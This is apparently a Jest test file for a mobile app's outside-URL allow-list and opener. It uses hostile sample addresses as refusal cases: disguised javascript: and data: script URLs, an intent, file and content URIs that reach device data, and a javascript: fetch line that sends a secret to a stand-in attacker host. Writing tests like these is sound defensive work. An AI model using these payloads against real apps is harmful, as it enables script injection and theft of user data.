/*
 * Checks which addresses may leave the app and how the opener reports the outcome. The tables run
 * the bare check, with and without options that narrow the schemes or add origins. The opener
 * cases put a recording platform and a line collector behind the same rule, to show that a refused
 * address never reaches the platform and that failures come back as false.
 */
import { checkOutsideUrl, createOutsideOpener, type OutsideOptions } from '../outside-url-rules';

/**
 * These rows must fail whatever the options say. They cover schemes that run script, carry inline
 * data or reach into the device, addresses with blanks or invisible characters in them, and texts
 * without a scheme.
 */
const HOSTILE = [
  { name: 'mixed-case javascript', url: 'JavaScript:alert(1)' },
  { name: 'javascript behind a blank', url: ' javascript:alert(1)' },
  { name: 'javascript split by a tab', url: 'java\tscript:alert(1)' },
  { name: 'javascript split by a newline', url: 'java\nscript:alert(1)' },
  { name: 'javascript with an authority', url: 'javascript://example.com/%0aalert(1)' },
  { name: 'an inline document', url: 'data:text/html,<script>alert(1)</script>' },
  { name: 'inline data with slashes', url: 'DATA://text/html;base64,PHNjcmlwdD4=' },
  {
    name: 'an Android intent',
    url: 'intent://scan/#Intent;scheme=zxing;package=com.evil;S.browser_fallback_url=x;end',
  },
  { name: 'a device file', url: 'file:///data/data/app/shared_prefs/session.xml' },
  { name: 'a content provider', url: 'content://com.android.contacts/contacts' },
  { name: 'https behind a zero-width space', url: '\u200bhttps://example.com/a.apk' },
  { name: 'https with a blank inside', url: 'https://example.com/a b.apk' },
  { name: 'https behind an ideographic space', url: '\u3000https://example.com/' },
  { name: 'a path without a scheme', url: '/download' },
  { name: 'a scheme-relative address', url: '//evil.example/a.apk' },
  { name: 'nothing', url: '' },
];

it.each(HOSTILE)('refuses $name', ({ url }) => {
  expect(checkOutsideUrl(url).ok).toBe(false);
  // Naming the scheme or the address's own origin as allowed never lets one through either.
  const allowAll = { schemes: ['javascript', 'data', 'intent', 'file', 'content'], origins: [url] };
  expect(checkOutsideUrl(url, allowAll).ok).toBe(false);
});

const ALLOWED: { name: string; url: string; options?: OutsideOptions }[] = [
  { name: 'an https download', url: 'https://cdn.example.com/velmo-1.2.0.apk' },
  {
    name: 'upper-case HTTPS',
    url: 'HTTPS://cdn.example.com/a.apk',
    options: { schemes: ['https'] },
  },
  { name: 'a payment app link', url: 'alipays://platformapi/startapp?appId=1' },
  {
    name: 'the development origin over http',
    url: 'http://127.0.0.1:8787/download',
    options: { schemes: ['https'], origins: ['http://127.0.0.1:8787'] },
  },
  {
    name: 'an origin with its default port spelled out',
    url: 'http://Dev.Local:80/download',
    options: { schemes: ['https'], origins: ['http://dev.local'] },
  },
];

it.each(ALLOWED)('lets $name through', ({ url, options }) => {
  expect(checkOutsideUrl(url, options)).toEqual({ ok: true });
});

it.each([
  ['plain http', 'http://cdn.example.com/a.apk', { schemes: ['https'] }],
  [
    'http on another port of the development host',
    'http://127.0.0.1:9999/download',
    { schemes: ['https'], origins: ['http://127.0.0.1:8787'] },
  ],
  ['a payment link where only https is allowed', 'alipays://platformapi/x', { schemes: ['https'] }],
])('refuses %s outside the allowed schemes', (_name, url, options) => {
  expect(checkOutsideUrl(url, options).ok).toBe(false);
});

describe('the opener', () => {
  // Every call makes its own opener and arrays, so no record carries over between cases. With
  // fails set, the platform rejects before recording anything.
  function opener(fails = false) {
    const opened: string[] = [];
    const lines: string[] = [];
    const open = createOutsideOpener(
      {
        open: async (url) => {
          if (fails) throw new Error('No Activity found to handle Intent');
          opened.push(url);
        },
      },
      (line) => lines.push(line),
    );
    return { open, opened, lines };
  }

  it('opens what passes and says so', async () => {
    const { open, opened, lines } = opener();
    await expect(open('https://cdn.example.com/a.apk')).resolves.toBe(true);
    expect(opened).toEqual(['https://cdn.example.com/a.apk']);
    // Success is told by the resolved true alone; no line is written for it.
    expect(lines).toEqual([]);
  });

  // The address carries a secret in its query, and the line is limited to the topic and the
  // lower-cased scheme so that nothing of the query gets into a log.
  it('hands a refused address to nobody and writes one line without the address', async () => {
    const { open, opened, lines } = opener();
    await expect(
      open('JavaScript:fetch("https://evil.example/?t=secret")', { topic: 'update download' }),
    ).resolves.toBe(false);
    expect(opened).toEqual([]);
    expect(lines).toEqual(['update download: refused the scheme javascript']);
    expect(lines[0]).not.toContain('secret');
  });

  it('answers false when no application takes the address', async () => {
    // The platform's rejection is turned into false and a line made of the topic and the error
    // text, so a caller gets an answer and not a rejected promise.
    const { open, lines } = opener(true);
    await expect(open('https://cdn.example.com/a.apk', { topic: 'ad click' })).resolves.toBe(false);
    expect(lines).toEqual(['ad click: Error: No Activity found to handle Intent']);
  });
});
